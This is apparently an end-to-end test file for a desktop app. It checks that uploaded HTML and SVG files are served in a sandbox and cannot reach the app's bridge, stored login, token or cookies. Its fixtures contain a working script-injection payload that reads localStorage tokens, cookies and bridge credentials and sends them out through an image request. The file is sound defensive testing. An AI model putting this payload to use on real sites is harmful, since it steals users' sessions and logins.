// Files that the service serves on a role's own address (uploads, error pages)
// are shown in the real window, in the top frame and inside a frame, and must
// never act as a page of ours: no bridge, no page storage, no cookies.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Frame, Page } from 'playwright-core'
import { launchProgram, waitFor, type Program } from './harness'

let app: Program
let appUrl: string

// The password stays empty: test machines have no credential store, and only
// the account and the flags are kept then.
const LOGIN = { account: 'boss01', password: '', remember: true, auto: true }

/**
 * What a hostile script looks for; it reports what it found straight to the
 * service's own address (an image load needs no permission).
 */
function probeScript(service: string, name: string): string {
  return `(function () {
    var found = { name: ${JSON.stringify(name)}, origin: self.origin };
    try { found.token = localStorage.getItem('boss_token'); } catch (e) { found.token = 'denied'; }
    try { found.cookie = document.cookie; } catch (e) { found.cookie = 'denied'; }
    try { found.parentToken = parent.localStorage.getItem('boss_token'); } catch (e) { found.parentToken = 'denied'; }
    found.bridge = typeof bossDesktop;
    function send() { new Image().src = ${JSON.stringify(service)} + '/e2e/leak?d=' + encodeURIComponent(JSON.stringify(found)); }
    try { document.title = 'ran'; } catch (e) {}
    if (typeof bossDesktop === 'object') bossDesktop.cred.get().then(function (c) { found.login = c; send(); }, send);
    else send();
  })();`
}

const evilHtml = (service: string) =>
  `<!doctype html><title>picture</title><p id="shown">an uploaded picture</p><script>${probeScript(service, 'html')}</script>`

const evilSvg = (service: string) =>
  `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40"><title>picture</title><rect width="40" height="40" fill="#f00"/>` +
  `<script><![CDATA[${probeScript(service, 'svg')}]]></script></svg>`

/** What a document can reach, read from outside it (DevTools evaluates even where the page's scripts may not run). */
function reach(where: Page | Frame) {
  return where.evaluate(() => {
    const w = window as unknown as Record<string, unknown>
    const tryRead = (read: () => unknown) => {
      try {
        return read()
      } catch {
        return 'denied'
      }
    }
    return {
      origin: self.origin,
      title: document.title,
      bridge: [typeof w.bossDesktop, typeof w.hitterDesktop, typeof w.zarvDesktop],
      binding: Object.getOwnPropertyNames(window).filter((n) => n.startsWith('__zarv')),
      token: tryRead(() => localStorage.getItem('boss_token')),
      cookie: tryRead(() => document.cookie),
      parentToken: tryRead(() => (parent as Window).localStorage.getItem('boss_token')),
    }
  })
}

/** What such a file reaches: a document of no origin, without the bridge, storage or cookies. */
const NOTHING_OF_OURS = {
  origin: 'null',
  title: 'picture',
  bridge: ['undefined', 'undefined', 'undefined'],
  binding: [],
  token: 'denied',
  cookie: 'denied',
  parentToken: 'denied',
}

const leaks = () => app.service.received('/e2e/leak').map((r) => JSON.parse(r.query.d))

// Any script of the document would have run by the time its load event fired; a
// little more time lets its report reach the service.
const settle = () => new Promise((r) => setTimeout(r, 500))

/** Back on the app document, signed in, with a stored login, storage and a cookie. */
async function backToApp(): Promise<void> {
  // The entry page without a route: always a new document, whatever the window showed.
  await app.page.goto(new URL('/', appUrl).href)
  await app.page.waitForLoadState('load')
  await app.page.evaluate((login) => {
    localStorage.setItem('boss_token', 'tok-123')
    document.cookie = 'sid=abc; path=/'
    return (window as any).bossDesktop.cred.set(login)
  }, LOGIN)
}

beforeAll(async () => {
  app = await launchProgram()
  appUrl = app.page.url()
  const svc = app.service.url
  app.service.route('/uploads/evil.html', () => ({ status: 200, type: 'text/html; charset=utf-8', body: evilHtml(svc) }))
  app.service.route('/uploads/evil.svg', () => ({ status: 200, type: 'image/svg+xml', body: evilSvg(svc) }))
  await backToApp()
}, 60_000)

afterAll(async () => {
  await app?.close()
})

describe('a file the service serves on the role’s own address', () => {
  it('the probe finds the login, the token and the cookie when it runs as the app (so its silence below means something)', async () => {
    app.service.clearRecord()
    await app.page.evaluate(probeScript(app.service.url, 'app'))
    await waitFor(() => leaks().length > 0, 'the probe’s report')
    expect(leaks()[0]).toMatchObject({ origin: new URL(appUrl).origin, token: 'tok-123', cookie: 'sid=abc', bridge: 'object', login: LOGIN })
  })

  it.each([
    ['an HTML page', '/uploads/evil.html', 'text/html; charset=utf-8'],
    ['an SVG with script', '/uploads/evil.svg', 'image/svg+xml'],
  ])('%s loaded in the top frame runs no script and reaches nothing of the app', async (_name, path, type) => {
    await backToApp()
    app.service.clearRecord()
    const res = await app.page.goto(new URL(path, appUrl).href)
    expect(res?.status()).toBe(200)
    expect(res?.headers()['content-type']).toBe(type)
    expect(res?.headers()['content-security-policy']).toBe('sandbox')
    // It is shown: the file did load in the window...
    expect(app.page.url()).toBe(new URL(path, appUrl).href)
    expect(await app.page.evaluate(() => document.documentElement.textContent)).toContain('picture')
    // ...as a document of no origin of ours.
    expect(await reach(app.page)).toEqual(NOTHING_OF_OURS)
    await settle()
    expect(leaks()).toEqual([])
  })

  it('inside a frame of the app neither file runs a script or reaches the app', async () => {
    await backToApp()
    app.service.clearRecord()
    // The app's own policy allows no frames; the test lifts it to put the files in.
    const cdp = await app.page.context().newCDPSession(app.page)
    await cdp.send('Page.setBypassCSP', { enabled: true })
    await app.page.reload({ waitUntil: 'load' })
    await app.page.evaluate(
      (paths) =>
        Promise.all(
          paths.map(
            (src) =>
              new Promise((resolve) => {
                const f = document.createElement('iframe')
                f.src = src
                f.addEventListener('load', resolve)
                document.body.appendChild(f)
              }),
          ),
        ),
      ['/uploads/evil.html', '/uploads/evil.svg'],
    )
    for (const path of ['/uploads/evil.html', '/uploads/evil.svg']) {
      const frame = await waitFor(() => app.page.frames().find((f) => f.url().endsWith(path)), `the frame of ${path}`)
      expect(await reach(frame)).toEqual(NOTHING_OF_OURS)
    }
    await settle()
    expect(leaks()).toEqual([])
    await cdp.send('Page.setBypassCSP', { enabled: false })
    await cdp.detach()
  })

  it('leaves the app document its bridge and its stored login', async () => {
    await backToApp()
    expect(await app.page.evaluate(() => (window as any).bossDesktop.cred.get())).toEqual(LOGIN)
    expect(await app.page.evaluate(() => localStorage.getItem('boss_token'))).toBe('tok-123')
  })
})
